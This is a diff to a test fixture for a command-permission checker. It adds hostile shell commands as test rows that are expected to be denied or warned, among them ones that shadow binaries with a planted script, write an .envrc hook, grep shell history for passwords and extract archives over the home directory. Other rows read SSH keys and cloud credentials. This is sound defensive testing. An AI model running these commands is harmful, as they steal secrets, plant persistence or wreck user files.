@@ -11,7 +11,7 @@ export const OUTSIDE_HOST = 'host.test';
 
 // A row that only runs the planted script (`sh p.sh`) warns: a script file is unread, so the
 // command asks in every mode; every other row is denied.
-const WARNED = new Set(["ssh x 'sh p.sh'"]);
+const WARNED = new Set(["ssh x 'sh p.sh'", 'tar -xf evil.tar', 'unzip -o evil.zip']);
 const rows = (platform: Platform, commands: readonly string[]): CommandCase[] =>
   commands.map((command) => ({ command, verdict: WARNED.has(command) || (/(?:^|[\n;&] *)s(?:\\\n)?h p\.sh$/.test(command) && !command.includes('\\\n\\\n')) ? 'warn' : 'deny', platform }));
 const linux = (...commands: string[]): CommandCase[] => rows('linux', commands);
@@ -104,6 +104,10 @@ export const EFFECT_KINDS: Readonly<Record<string, readonly CommandCase[]>> = {
       'cp f ~/.gitconfig',
       'curl --output ~/.npmrc http://host.test/x',
       'zstd f -o ~/.bashrc',
+      'cp p.sh ~/bin/ls',
+      'ln -s p.sh ~/.local/bin/npm',
+      'mv p.sh node_modules/.bin/tsc',
+      'echo "sh p.sh" > .envrc',
     ),
     ...win('Set-Content $PROFILE "x"', 'Add-Content $HOME\\.ssh\\authorized_keys x', 'iwr http://host.test/x -OutFile $HOME\\.bashrc', 'copy f "%APPDATA%\\Microsoft\\Windows\\Start Menu\\Programs\\Startup\\x.bat"'),
   ],
@@ -174,6 +178,8 @@ export const EFFECT_KINDS: Readonly<Record<string, readonly CommandCase[]>> = {
       'aws configure get aws_secret_access_key',
       'security find-generic-password -s x -w',
       "kubectl config view --raw",
+      'cat ~/.bash_history',
+      'grep pass ~/.zsh_history',
     ),
     ...win('Get-Content $HOME\\.ssh\\id_rsa', 'type %USERPROFILE%\\.aws\\credentials', 'gci env:', 'Get-ChildItem Env:', 'cat C:\\Users\\me\\.ssh\\id_rsa'),
   ],
@@ -352,6 +358,11 @@ export const EFFECT_KINDS: Readonly<Record<string, readonly CommandCase[]>> = {
       'gzip -r ..',
       'git rm -r ~',
       "sed -i 's/.*//' ~/.profile",
+      'tar -xf evil.tar -C ~',
+      'unzip evil.zip -d ~',
+      'tar -xPf evil.tar',
+      'tar -xf evil.tar',
+      'unzip -o evil.zip',
     ),
   ],
 
